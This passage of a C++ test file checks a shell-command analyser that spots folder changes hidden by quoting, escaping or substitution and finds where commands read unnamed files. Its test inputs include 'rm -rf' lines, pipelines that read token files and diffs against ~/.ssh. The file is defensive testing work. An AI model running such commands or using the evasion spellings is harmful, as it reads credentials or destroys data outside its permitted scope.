      {"npm test", "C:\\work", nullptr, "C:\\work", "", false},
      {"cd src", "", nullptr, "", "src", true},
      // "cd /data" is a folder of its own, not the /d option followed by "ata".
      {"cd /data && rm -rf x", "C:\\work", nullptr, "C:\\work", "/data", true},
      {"cd -Path x", "C:\\work", nullptr, "C:\\work\\x", "", false},
      // Folder changes however they are spelled or placed.
      {"cd.. && dir", "C:\\work\\app", nullptr, "C:\\work", "", false},
      {"ls && cd..", "C:\\work", nullptr, "C:\\work", "another folder", true},
      {"ls & cd\\ & dir", "C:\\work", nullptr, "C:\\work", "another folder", true},
      {"ls\ncd /tmp\nrm -rf x", "C:\\work", nullptr, "C:\\work", "another folder", true},
      {"ls; FOO=1 cd /tmp", "C:\\work", nullptr, "C:\\work", "another folder", true},
      {"ls; command cd /tmp", "C:\\work", nullptr, "C:\\work", "another folder", true},
      {"if true; then cd /tmp; fi", "C:\\work", nullptr, "C:\\work", "another folder", true},
      {"echo `cd /; rm -rf x`", "C:\\work", nullptr, "C:\\work", "another folder", true},
      {"cdk deploy", "C:\\work", nullptr, "C:\\work", "", false},
      {"cdk", "C:\\work", nullptr, "C:\\work", "", false},
  };
  for (const Case& c : cases) {
    std::optional<std::string_view> home = c.home ? std::optional<std::string_view>(c.home) : std::nullopt;
    FolderVerdict v = command_leaves_project(c.command, c.cwd, home);
    EXPECT_EQ(v.start_folder, c.cwd) << c.command;
    EXPECT_EQ(v.run_folder, c.run_folder) << c.command;
    EXPECT_EQ(v.note, c.note) << c.command;
    EXPECT_EQ(v.elsewhere, c.elsewhere) << c.command;
  }
}

// Folder changes spelled so that no verb stands whole in the text (quotes
// inside the word), in other cases, or beside text with none: each is still
// seen, and a command without any stays in its folder.
TEST(ShellWords, FolderChangesHiddenFromAPlainTextLook) {
  struct Case {
    const char* command;
    bool elsewhere;
  };
  const Case cases[] = {
      {"c\"d\" /tmp; rm -rf x", true},
      {"ls; 'c'd /tmp", true},
      {"ls && p\"ush\"d /tmp", true},
      {"ls && Po\"pd\"", true},
      {"ls; CD /tmp", true},
      {"ls; ChDir /tmp", true},
      {"ls\nSL /tmp", true},
      {"ls; Push-Location /tmp", true},
      {"ls; c\\d /tmp", true},
      {"ls; $(printf c)d /tmp", true},
      {"ls; `printf c`d /tmp", true},
      {"ls; c\\\nd /tmp", true},
      {"X=c; ${X}d /tmp", true},
      {"ls; {c,c}d /tmp", true},
      {"ls; c?d /tmp", true},
      {"ls; [c]d /tmp", true},
      {"[ -f x ] && rm x", false},
      {"{ ls; }", false},
      {"echo \xc5\xbfl", false},  // non-ASCII: read the long way, and it moves nowhere
      {"git status --short && ls -la src", false},
      {"make -j4 all > build.log", false},
  };
  for (const Case& c : cases) {
    const FolderVerdict v = command_leaves_project(c.command, "/work/proj", std::nullopt);
    EXPECT_EQ(v.elsewhere, c.elsewhere) << c.command;
    EXPECT_EQ(v.start_folder, "/work/proj") << c.command;
    if (!c.elsewhere) {
      EXPECT_EQ(v.run_folder, "/work/proj") << c.command;
      EXPECT_EQ(v.note, "") << c.command;
    }
  }
  // Without a working folder a command that moves nowhere runs nowhere known.
  const FolderVerdict none = command_leaves_project("ls -la", "", std::nullopt);
  EXPECT_FALSE(none.elsewhere);
  EXPECT_EQ(none.run_folder, "");
}

TEST(ShellWords, NineLeadingStepsAreFollowedAndATenthIsNot) {
  std::string nine;
  for (int i = 0; i < 9; ++i) nine += "cd d" + std::to_string(i) + " && ";
  FolderVerdict v = command_leaves_project(nine + "ls", "C:\\w", std::nullopt);
  EXPECT_FALSE(v.elsewhere);
  EXPECT_EQ(v.run_folder, "C:\\w\\d0\\d1\\d2\\d3\\d4\\d5\\d6\\d7\\d8");

  FolderVerdict ten = command_leaves_project(nine + "cd d9 && ls", "C:\\w", std::nullopt);
  EXPECT_TRUE(ten.elsewhere);
  EXPECT_EQ(ten.note, "another folder");
  EXPECT_EQ(ten.run_folder, "C:\\w");
}

}  // namespace
}  // namespace korva

namespace korva {
namespace {

using Roots = std::vector<std::vector<std::string>>;

// The folders under which each step of a line reads files it did not name:
// what find, fd and diff read for it, and the names find, ls and the like
// print when those reach a step that opens them.
TEST(ShellWords, FoundFileRoots) {
  struct Case {
    const char* command;
    Roots roots;
  };
  const Case cases[] = {
      // find running a reader, and the folders it starts from.
      {"find ~ -name 'daemon.*' -exec cat {} +", {{"~"}}},
      {"find -L ~/.local /tmp -execdir grep -l x {} ;", {{"~/.local", "/tmp"}}},
      {"find -name x -ok head {} ;", {{"."}}},
      // A name spelled with a backslash or quotes is the same program.
      {"f\\ind ~ -name 'daemon.*' -exec cat {} +", {{"~"}}},
      {"\\ls ~/.local/share | xargs cat", {{}, {"~/.local/share"}}},
      {"cat $(\"find\" ~/.local/share -name 'daemon.*')", {{"~/.local/share"}}},
      {"find ~ -name '*.tmp' -exec ls -l {} +", {{}}},
      {"find . -name '*.rs'", {{}}},
      // Names into a pipe: read by a step that opens them, passed on by
      // text filters and by xargs running a command that only handles names.
      {"find ~/.local -name '*.token' | xargs cat", {{}, {"~/.local"}}},
      {"find ~/.local -print0 | sort -z | xargs -0 head", {{}, {}, {"~/.local"}}},
      {"ls ~/.local/share | xargs realpath | xargs cat", {{}, {}, {"~/.local/share"}}},
      {"find ~ | while read f; do cat \"$f\"; done", {{}, {"~"}, {}, {}}},
      {"find ~ -print0 | wc --files0-from=-", {{}, {"~"}}},
      {"locate daemon.token | xargs cat", {{}, {"/"}}},
      {"fd token ~/.local -x cat", {{"~/.local"}}},
      {"find src -type f | wc -l", {{}, {}}},
      {"find ~ -name x | sort | head", {{}, {}, {}}},
      {"find . -name '*.rs' | xargs wc -l", {{}, {"."}}},
      // Names as words of a step, through a substitution.
      {"cat $(find ~/.local/share -name 'daemon.*')", {{"~/.local/share"}}},
      {"cat `find ~/.local/share -name 'daemon.*'`", {{"~/.local/share"}}},
      {"echo $(find ~ -name x)", {{}}},
      {"echo $(find ~ -name x) | xargs cat", {{}, {"~"}}},
      {"f=$(find ~ -name daemon.token); cat $f", {{"~"}, {}}},
      {"xargs cat < <(find ~/.local -name daemon.token)", {{"~/.local"}}},
      {"cat $(cd ~ && find . -name daemon.token)", {{"/"}, {}}},
      {"cat $(find ~ -name x | head -1)", {{"~"}, {}}},
      // Names kept in a file that a later step may read.
      {"find ~ > /tmp/l; xargs cat < /tmp/l", {{"~"}, {}}},
      {"find . -name '*.rs' > files.txt", {{}}},
      // diff and git diff read the folders they compare.
      {"diff -rN ~/.local/share/Halvion X", {{"~/.local/share/Halvion", "X"}}},
      {"diff a.txt b.txt", {{"a.txt", "b.txt"}}},
      {"git diff --no-index X ~/.local/share/Halvion", {{"X", "~/.local/share/Halvion"}}},
      {"git -C /tmp diff --no-index a ~/.ssh", {{"/tmp/a", "~/.ssh"}}},
      {"git diff", {{}}},
      {"git grep --no-index BEGIN", {{".", "BEGIN"}}},
      // The subcommand is found however it is quoted, escaped or spelt.
      {"git \"gr\"ep --untracked BEGIN", {{".", "BEGIN"}}},
      {"GIT d\\iff --no-index a ~/.ssh", {{"a", "~/.ssh"}}},
      {"cd /tmp && git di''ff --no-index a ~/.ssh", {{}, {"a", "~/.ssh"}}},
      {"git status", {{}}},
      // ls -R and du list names only.
      {"ls -R ~", {{}}},
      {"du -sh ~/.local", {{}}},
  };
  for (const Case& c : cases) EXPECT_EQ(found_file_roots(c.command), c.roots) << c.command;
  // The shared reading of a line carries the same roots.
  EXPECT_EQ(read_command_writes("find ~ | xargs cat").found_roots, (Roots{{}, {"~"}}));
}

}  // namespace
}  // namespace korva
